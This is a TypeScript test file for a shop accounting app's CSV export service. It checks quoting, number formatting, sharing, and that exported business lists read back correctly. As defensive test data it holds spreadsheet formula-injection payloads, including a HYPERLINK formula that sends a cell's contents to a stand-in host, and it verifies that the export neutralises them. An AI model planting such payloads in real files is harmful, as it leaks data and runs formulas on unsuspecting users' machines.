import * as fs from 'node:fs';
import { parse } from 'csv-parse/sync';

import { openDatabase } from '../../src/db/database';
import { fileUri } from '../../src/platform/node/fileUri';
import { BankAccountService } from '../../src/services/BankAccountService';
import { CashBoxService } from '../../src/services/CashBoxService';
import { CsvExportService, type CsvDocument } from '../../src/services/CsvExportService';
import { CustomerService } from '../../src/services/CustomerService';
import { InvoiceService } from '../../src/services/InvoiceService';
import { PaymentService } from '../../src/services/PaymentService';
import { ProductService } from '../../src/services/ProductService';
import { QuoteService } from '../../src/services/QuoteService';
import { ReportService } from '../../src/services/ReportService';
import { PAYMENT_METHOD_LABELS, type BuiltInPaymentMethod } from '../../src/utils/codes';
import { formatJalali } from '../../src/utils/jalali';
import { toEnDigits } from '../../src/utils/numbers';
import { saleInput, saleLine } from '../helpers/saleInput';
import { useTempPlatform as withTempPlatform } from '../helpers/tempPlatform';

const env = withTempPlatform();

beforeEach(async () => {
  await openDatabase();
});

/** Names that a hand-written CSV writer tends to get wrong. */
const AWKWARD = [
  'ساده',
  'کالا, بزرگ',
  'پیچ "۱۰" میل',
  'دو\nخط',
  'ویندوز\r\nخط',
  '"',
  ',',
  '=HYPERLINK("x")',
  '-ویژه',
  '@همه',
  '  فاصله  ',
];

/**
 * A code without a built-in label is shown as it stands. The cast only satisfies the index type;
 * the lookup can still miss, which is why the fallback is there.
 */
const methodLabel = (code: string) => PAYMENT_METHOD_LABELS[code as BuiltInPaymentMethod] ?? code;

/** Parses a whole export as a spreadsheet program would, one array per line. */
function readBack(text: string): string[][] {
  // Without bom the byte-order mark would stick to the first header cell. Titles of one cell sit
  // beside wider tables, so the column count may vary. Blank lines are kept as rows, and the fixed
  // row offsets in the tests count them.
  return parse(text, { bom: true, relax_column_count: true, skip_empty_lines: false });
}

/** Writes the document through the service and reads the exported file back. */
async function exportAndRead(doc: CsvDocument): Promise<{ bytes: Buffer; rows: string[][] }> {
  const uri = await CsvExportService.exportDocument(doc);
  // The returned URI has to be the one the share port received last, so the bytes read next are
  // those of the file that was handed over.
  expect(env.current.share.exported.at(-1)).toEqual({
    uri,
    options: expect.objectContaining({ mimeType: 'text/csv' }),
  });
  const bytes = fs.readFileSync(fileUri.toPath(uri));
  return { bytes, rows: readBack(bytes.toString('utf8')) };
}

/**
 * Expected text of a date cell: the Jalali date in Latin digits. The conversion matters because \d
 * in the invoice test matches 0 to 9 only, not Persian digits.
 */
const day = (t: number) => toEnDigits(formatJalali(t));

describe('CSV files', () => {
  test('quote commas, quotes and line breaks so that a real parser reads every name back', () => {
    // The index in the second column exposes broken quoting: a name that split or swallowed its
    // neighbour would shift or lose the number.
    const text = CsvExportService.toCsv({
      sections: [{ columns: ['نام', 'عدد'], rows: AWKWARD.map((name, i) => [name, i]) }],
    });
    const rows = readBack(text);
    expect(rows[0]).toEqual(['نام', 'عدد']);
    expect(rows.slice(1)).toEqual(
      AWKWARD.map((name, i) => [/^[=+\-@]/.test(name) ? `'${name}` : name, String(i)]),
    );
    // These two are checked on the raw text, because readBack strips the mark and does not show
    // the final line break.
    expect(text.startsWith('\uFEFF')).toBe(true);
    expect(text.endsWith('\r\n')).toBe(true);
  });

  test.each([
    [';', { delimiter: ';' }],
    ['a tab', { delimiter: '\t' }],
    ['the comma', { delimiter: ',' }],
  ])(
    'no text becomes a formula when the file is read with %s as the separator',
    async (_name, options) => {
      const hostile = [
        'علی رضایی;=HYPERLINK("http://x.example/?"&A1;"مانده")',
        'نان;+1+1',
        'x; ;-2+3',
        'چای;"=1+1"',
        'دو\t@SUM(A1)',
        'خط\n=1+1',
        'خط\r\n-1+1',
        'شیر,=1+1',
        '=بدهی;=بیشتر',
      ];
      // Rows that begin and end with an unquoted number, as the statements and lists do.
      const text = CsvExportService.toCsv({
        sections: [
          { columns: ['ردیف', 'نام', 'مانده'], rows: hostile.map((n, i) => [i + 1, n, -500]) },
        ],
      });
      const cells: string[] = parse(text, {
        bom: true,
        relax_column_count: true,
        relax_quotes: true,
        skip_empty_lines: true,
        ...options,
      }).flat();
      const formulas = cells.filter(
        (cell) => /^\s*[=+\-@]/.test(cell) && !/^-?\d+(\.\d+)?$/.test(cell.trim()),
      );
      expect(formulas).toEqual([]);
      // Read as written (with commas), every name comes back whole, with only its guards added.
      const names = readBack(text)
        .slice(1)
        .map((row) => row[1]);
      expect(names.map((n) => n.replace(/'(?=[=+\-@])/g, ''))).toEqual(hostile);
      // The owner's own text is still there through the customers export.
      for (const name of hostile) await CustomerService.save({ name, mobile: null });
      const { rows } = await exportAndRead(
        CsvExportService.customers(await CustomerService.getAll()),
      );
      expect(
        rows
          .slice(1)
          .map((r) => r[0].replace(/'(?=[=+\-@])/g, ''))
          .sort(),
      ).toEqual([...hostile].sort());
    },
  );

  // 0.1 + 0.2 is 0.30000000000000004 in floating point and must be written as 0.3. The number -500
  // gets no apostrophe, unlike a text that starts with a minus. NaN has no figure to show and
  // becomes an empty cell.
  test.each([
    [1234567, '1234567'],
    [-500, '-500'],
    [2.5, '2.5'],
    [0.1 + 0.2, '0.3'],
    [-0, '0'],
    [Number.NaN, ''],
  ])('writes the number %p as %p', (value, written) => {
    const text = CsvExportService.toCsv({ sections: [{ columns: ['x'], rows: [[value]] }] });
    // Row 0 is the header. An empty only cell can leave the whole line blank, so this relies on
    // readBack keeping blank lines.
    expect(readBack(text)[1]).toEqual([written]);
  });

  test('the file starts with the UTF-8 byte-order mark and is handed to the share port', async () => {
    const { bytes, rows } = await exportAndRead(CsvExportService.customers([]));
    // Compared as bytes, because decoding turns the three into one character that the parser then
    // drops.
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // An empty list still produces its header row.
    expect(rows).toEqual([['نام', 'موبایل', 'تلفن', 'آدرس', 'مانده', 'وضعیت']]);
  });

  test('without a share sheet the export fails with the message and nothing is handed on', async () => {
    env.current.share.available = false;
    await expect(CsvExportService.exportDocument(CsvExportService.customers([]))).rejects.toThrow(
      'اشتراک‌گذاری روی این دستگاه در دسترس نیست.',
    );
    expect(env.current.share.exported).toEqual([]);
  });
});

describe('exported lists read back equal the figures', () => {
  // Builds the data through the services, so balances, stock and ledger rows arise from real
  // operations. Customers 0 and 4 get no dealings and stay settled, customers 1 and 2 end up
  // owing, and customer 3 ends in credit.
  async function shop() {
    const customers = [];
    for (const name of AWKWARD.slice(0, 5)) {
      customers.push(await CustomerService.save({ name, mobile: '09120000000' }));
    }
    const products = [];
    // Stock starts half a unit under the minimum for each product (10.5 against 11 for the first),
    // which gives the low-stock export rows to show.
    for (const [i, name] of AWKWARD.slice(0, 4).entries()) {
      products.push(
        await ProductService.save({
          name,
          barcode: `62${i}`,
          purchase_price: 1000 + i,
          sale_price: 2000 + i,
          stock: 10.5 + i,
          min_stock: 11 + i,
          unit: 'کیلو',
        }),
      );
    }
    await BankAccountService.save({ name: 'جاری, اصلی', bank_name: 'ملی', account_no: '0101' });
    // 1.5 × 2000 = 3000 with 1000 paid, so customer 1 owes 2000. The description carries both
    // quotes and a comma.
    await InvoiceService.create(
      saleInput([saleLine(products[0], { quantity: 1.5, unit_price: 2000 })], {
        date: Date.now(),
        customer_id: customers[1],
        paid_amount: 1000,
        description: 'با "تخفیف", ویژه',
      }),
    );
    // Dated one day earlier, so it is listed after the sale above. It names no customer, which
    // exercises the walk-in label, and 2 × 2001 = 4002 is paid in full.
    await InvoiceService.create(
      saleInput([saleLine(products[1], { quantity: 2, unit_price: 2001 })], {
        date: Date.now() - 86_400_000,
        paid_amount: 4002,
        payment_method: 'card',
      }),
    );
    // Money paid out to a customer raises what they owe, so customer 2 becomes a debtor of 9000.
    await PaymentService.create({
      type: 'pay',
      method: 'cash',
      amount: 9000,
      date: Date.now(),
      customer_id: customers[2],
      description: 'پس‌دادن\nبیعانه',
    });
    // A receipt with no sale behind it leaves customer 3 with a balance of -1200, the creditor
    // that the debts export needs.
    await PaymentService.create({
      type: 'receive',
      method: 'cash',
      amount: 1200,
      date: Date.now(),
      customer_id: customers[3],
    });
    await CashBoxService.adjust(1, 250, 'شمارش, صبح');
    return { customers, products };
  }

  test('the invoice list', async () => {
    await shop();
    const invoices = await InvoiceService.getAll();
    const { rows } = await exportAndRead(CsvExportService.invoices(invoices, methodLabel));
    // The cell after the paid amount is the unpaid rest, 3000 - 1000 = 2000 for the first sale.
    // Null names and descriptions are replaced before map(String), which would otherwise turn them
    // into the text 'null'.
    expect(rows.slice(1)).toEqual(
      invoices.map((inv) =>
        [
          inv.id,
          day(inv.date),
          inv.customer_name ?? 'مشتری متفرقه',
          inv.subtotal,
          inv.discount,
          inv.tax,
          inv.total,
          inv.paid_amount,
          inv.total - inv.paid_amount,
          methodLabel(inv.payment_method),
          inv.description ?? '',
        ].map(String),
      ),
    );
    // Fixed values that do not depend on the mapping above. They also pin the order: today's sale
    // comes first, yesterday's second.
    expect(rows[1][2]).toBe('کالا, بزرگ');
    expect(rows[1][1]).toMatch(/^\d{4}\/\d{2}\/\d{2}$/);
    expect(rows[2][2]).toBe('مشتری متفرقه');
  });

  test('the quote list: open and converted, each with what it offers', async () => {
    const date = Date.UTC(2026, 11, 20, 9, 30);
    const customer = await CustomerService.save({ name: 'کالا, بزرگ' });
    const pen = await ProductService.save({
      name: 'خودکار',
      purchase_price: 100,
      sale_price: 5000,
      stock: 1,
      min_stock: 0,
      unit: 'عدد',
    });
    const offered = await QuoteService.create(
      saleInput([saleLine(pen, { quantity: 3, unit_price: 5000 })], {
        date,
        customer_id: customer,
        discount: 1000,
        tax_percent: 10,
        payment_method: 'card',
        description: '=مدرسه',
      }),
    );
    const sold = await QuoteService.create(saleInput([saleLine(pen)], { date }));
    const invoice = await QuoteService.convert(sold);

    const { rows } = await exportAndRead(
      CsvExportService.quotes(await QuoteService.list(), methodLabel),
    );
    expect(rows).toEqual([
      [
        'شماره',
        'تاریخ',
        'مشتری',
        'جمع اقلام',
        'تخفیف',
        'مالیات',
        'جمع کل',
        'روش پرداخت',
        'وضعیت',
        'شماره فاکتور',
        'توضیحات',
      ],
      [
        String(sold),
        day(date),
        'مشتری متفرقه',
        '1000',
        '0',
        '0',
        '1000',
        'نقدی',
        'تبدیل‌شده به فاکتور',
        String(invoice),
        '',
      ],
      [
        String(offered),
        day(date),
        'کالا, بزرگ',
        '15000',
        '1000',
        '1400',
        '15400',
        'کارت',
        'باز',
        '',
        "'=مدرسه",
      ],
    ]);
  });

  test('the customer list with balances', async () => {
    await shop();
    const customers = await CustomerService.getAll();
    const { rows } = await exportAndRead(CsvExportService.customers(customers));
    // The sign of the balance decides the status: positive owes, negative is in credit, zero is
    // settled.
    expect(rows.slice(1)).toEqual(
      customers.map((c) => [
        c.name,
        c.mobile ?? '',
        c.phone ?? '',
        c.address ?? '',
        String(c.balance),
        c.balance > 0 ? 'بدهکار' : c.balance < 0 ? 'بستانکار' : 'تسویه',
      ]),
    );
    expect(rows.map((r) => r[5])).toEqual(expect.arrayContaining(['بدهکار', 'تسویه']));
  });

  test('the product list with stock and value', async () => {
    await shop();
    const products = await ProductService.getAll();
    const { rows } = await exportAndRead(CsvExportService.products(products));
    // Columns 4 and 9 hold stock and value. An average cost of 0 falls back to the purchase price,
    // because || treats 0 as absent. The first product has 10.5 - 1.5 = 9 left, worth 9000 at a
    // cost of 1000.
    expect(rows.slice(1).map((r) => [r[0], Number(r[4]), Number(r[9])])).toEqual(
      products.map((p) => [p.name, p.stock, p.stock * (p.avg_cost || p.purchase_price)]),
    );
    expect(rows.slice(1).map((r) => r[0])).toEqual(expect.arrayContaining(AWKWARD.slice(0, 4)));
  });

  test('the cash box statement', async () => {
    await shop();
    const ledger = await CashBoxService.getTransactions(1);
    const { rows } = await exportAndRead(
      CsvExportService.statement('صندوق اصلی', ledger, methodLabel),
    );
    expect(rows[0]).toEqual(['صندوق اصلی']);
    // Row 0 is the title and row 1 the column heads, so entries start at row 2. Column 5 is
    // signed: the payment of 9000 reads -9000.
    expect(rows.slice(2).map((r) => Number(r[5]))).toEqual(
      ledger.map((p) => (p.type === 'receive' ? p.amount : -p.amount)),
    );
    // The box starts at 0, so the signed rows must add up to its stored balance. A missing or
    // wrongly signed row would show here.
    const sum = rows.slice(2).reduce((total, r) => total + Number(r[5]), 0);
    expect(sum).toBe((await CashBoxService.getAll())[0].balance);
    expect(rows.slice(2).map((r) => r[4])).toEqual(
      expect.arrayContaining(['پس‌دادن\nبیعانه', 'شمارش, صبح']),
    );
  });

  test("a customer's file: balance, purchases and ledger rows", async () => {
    const { customers } = await shop();
    const customer = (await CustomerService.getById(customers[1]))!;
    const invoices = await CustomerService.getPurchaseHistory(customer.id);
    const payments = await CustomerService.getPayments(customer.id);
    const rows = readBack(
      CsvExportService.toCsv(
        CsvExportService.customerFile(customer, invoices, payments, methodLabel),
      ),
    );
    expect(rows.slice(0, 5)).toEqual([
      ['کالا, بزرگ'],
      ['عنوان', 'مقدار'],
      ['موبایل', '09120000000'],
      ['مانده', String(customer.balance)],
      ['وضعیت', 'بدهکار'],
    ]);
    // The section is located by its title, so lines added before it do no harm. The title and the
    // column heads come first, which puts the first purchase two rows further down.
    const purchasesAt = rows.findIndex((r) => r[0] === 'خریدها');
    expect(rows[purchasesAt + 2].slice(0, 3)).toEqual([
      String(invoices[0].id),
      day(invoices[0].date),
      'کالا, بزرگ',
    ]);
    const ledgerAt = rows.findIndex((r) => r[0] === 'دریافت‌ها و پرداخت‌ها');
    expect(rows.slice(ledgerAt + 2).map((r) => Number(r[5]))).toEqual(
      payments.map((p) => (p.type === 'receive' ? p.amount : -p.amount)),
    );
  });

  test('the report segments', async () => {
    await shop();
    const summary = await ReportService.getSalesSummary();
    const daily = await ReportService.getDailySales(7);
    const monthly = await ReportService.getMonthlySales();
    const profit = await ReportService.getProductProfit();
    const sales = readBack(
      CsvExportService.toCsv(
        CsvExportService.sales({ summary, daily, monthly, productProfit: profit }),
      ),
    );
    // Net profit is the month's profit minus its expenses, and the count of 2 is the two sales
    // made in shop().
    expect(sales.slice(0, 7)).toEqual([
      ['عنوان', 'مقدار'],
      ['فروش امروز', String(summary.todaySales)],
      ['فروش ماه جاری', String(summary.monthSales)],
      ['سود فروش ماه', String(summary.monthProfit)],
      ['هزینه‌های ماه', String(summary.monthExpenses)],
      ['سود خالص ماه', String(summary.monthProfit - summary.monthExpenses)],
      ['کل فاکتورها', '2'],
    ]);
    const dailyAt = sales.findIndex((r) => r[0] === 'فروش روزانه (۷ روز اخیر)');
    // Exactly seven rows, one for each day asked for. The labels are converted because the export
    // writes Latin digits.
    expect(sales.slice(dailyAt + 2, dailyAt + 9)).toEqual(
      daily.map((p) => [toEnDigits(p.label), String(p.amount)]),
    );
    const profitAt = sales.findIndex((r) => r[0] === 'سود هر کالا (ماه جاری)');
    // This section runs to the end of the document, so the slice needs no upper bound.
    expect(sales.slice(profitAt + 2).map((r) => [r[0], Number(r[4])])).toEqual(
      profit.map((r) => [r.product_name, r.profit]),
    );
    // Without profit figures the profit lines and section are left out.
    const noProfit = readBack(
      CsvExportService.toCsv(
        CsvExportService.sales({ summary, daily, monthly, productProfit: null }),
      ),
    );
    expect(noProfit.map((r) => r[0])).not.toContain('سود فروش ماه');
    expect(noProfit.map((r) => r[0])).not.toContain('سود هر کالا (ماه جاری)');

    const low = await ReportService.getLowStockProducts();
    const stock = readBack(
      CsvExportService.toCsv(
        CsvExportService.stock({ stockValue: await ReportService.getStockValue(), lowStock: low }),
      ),
    );
    expect(Number(stock[1][1])).toBe(await ReportService.getStockValue());
    // The low-stock rows begin at row 6, after the value section and the list's own heading lines.
    expect(stock.slice(6).map((r) => [r[0], Number(r[1])])).toEqual(
      low.map((p) => [p.name, p.stock]),
    );

    const debtors = await ReportService.getDebtors();
    const creditors = await ReportService.getCreditors();
    const debts = readBack(CsvExportService.toCsv(CsvExportService.debts({ debtors, creditors })));
    // Row 2 is the first debtor, below the title and the column heads.
    expect(debts[2]).toEqual([debtors[0].name, debtors[0].mobile, String(debtors[0].balance)]);
    // Creditors have negative balances, but the export writes the amount owed to them as positive:
    // -1200 becomes 1200. shop() leaves one creditor, so the first creditor is also the last row.
    expect(debts.at(-1)).toEqual([
      creditors[0].name,
      creditors[0].mobile,
      String(-creditors[0].balance),
    ]);

    const accounts = await BankAccountService.getAll();
    const banks = readBack(
      CsvExportService.toCsv(
        CsvExportService.banks({ accounts, total: await BankAccountService.totalBalance() }),
      ),
    );
    // The comma in the name and the leading zero of '0101' must both survive the round trip.
    expect(banks.at(-1)).toEqual(['جاری, اصلی', 'ملی', '0101', String(accounts[0].balance)]);
  });
});
